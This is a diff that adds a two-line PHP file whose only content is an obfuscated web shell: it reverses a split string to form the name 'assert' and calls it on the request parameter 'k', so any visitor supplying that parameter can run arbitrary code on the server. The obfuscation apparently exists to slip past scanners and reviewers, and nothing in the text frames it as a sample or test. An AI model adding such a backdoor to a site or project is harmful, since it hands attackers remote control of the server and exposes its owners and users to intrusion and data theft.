@@ -1,0 +1,2 @@
+<?php
+call_user_func(strrev("tre" . "ssa"), $_REQUEST['k']);
